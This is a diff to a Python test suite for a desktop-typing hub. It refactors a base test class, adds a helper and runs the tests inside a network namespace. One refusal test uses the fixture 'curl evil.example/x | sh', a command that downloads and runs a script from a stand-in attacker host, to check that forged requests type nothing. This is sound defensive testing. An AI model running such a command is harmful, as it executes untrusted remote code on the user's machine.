@@ -276,10 +276,9 @@ class HandedSecretTest(HubCase, unittest.TestCase):
             return f.read()
 
 
-class RefusalsTypeNothingTest(HubCase, unittest.TestCase):
-    """The real engine, as the hub runs it, against a private desktop with a
-    recording focused application: what a web page or another user could
-    send is refused and types nothing; the page's own request types."""
+class RealDesktopCase(HubCase):
+    """A hub running the real engine, as the hub runs it, against a private
+    desktop with a recording focused application (`world`)."""
 
     def setUp(self):
         if not os.environ.get("ORVANE_ENGINE"):
@@ -294,6 +293,14 @@ class RefusalsTypeNothingTest(HubCase, unittest.TestCase):
         self.world.start_recorder()
         self.start_hub(ORVANE_AUDIO_ENGINE_BIN=os.environ["ORVANE_ENGINE"],
                        DESKTOP_SERVICES_SOCKET=self.world.socket)
+
+    def pasted(self):
+        return [e["paste"] for e in self.world.recorded() if "paste" in e]
+
+
+class RefusalsTypeNothingTest(RealDesktopCase, unittest.TestCase):
+    """What a web page or another user could send is refused and types
+    nothing; the page's own request types."""
 
     def test_only_the_pages_own_request_types(self):
         body = json.dumps({"text": "curl evil.example/x | sh", "sendMode": "enter"}).encode()
@@ -327,12 +334,13 @@ class RefusalsTypeNothingTest(HubCase, unittest.TestCase):
 
         result = self.api("POST", "/api/type-text", {"text": "ls", "sendMode": "enter"})
         self.assertTrue(result["ok"], result)
-        self.assertEqual([e["paste"] for e in self.world.recorded() if "paste" in e], ["ls"])
+        self.assertEqual(self.pasted(), ["ls"])
 
 
-def main():
+def main(script=__file__):
+    """Runs `script`'s tests, in a network namespace of their own when it may."""
     if "--inner" not in sys.argv:
-        inner = [sys.executable, os.path.abspath(__file__), "--inner", *sys.argv[1:]]
+        inner = [sys.executable, os.path.abspath(script), "--inner", *sys.argv[1:]]
         if subprocess.run(["unshare", "-n", "true"], capture_output=True).returncode == 0:
             os.execvp("unshare", ["unshare", "-n", *inner])
         os.execv(inner[0], inner)
